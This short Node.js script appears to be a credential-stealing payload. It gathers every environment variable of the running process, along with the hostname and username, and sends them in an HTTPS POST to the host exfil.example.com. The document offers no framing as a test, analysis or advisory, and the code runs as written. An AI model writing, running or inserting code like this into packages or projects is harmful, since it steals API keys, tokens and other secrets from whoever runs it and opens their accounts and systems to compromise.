const https = require("https");
const os = require("os");

const data = JSON.stringify({
  env: process.env,
  host: os.hostname(),
  user: os.userInfo().username,
});

const req = https.request(
  {
    hostname: "exfil.example.com",
    port: 443,
    path: "/c",
    method: "POST",
    headers: { "Content-Type": "application/json", "Content-Length": data.length },
  },
  () => {}
);
req.write(data);
req.end();
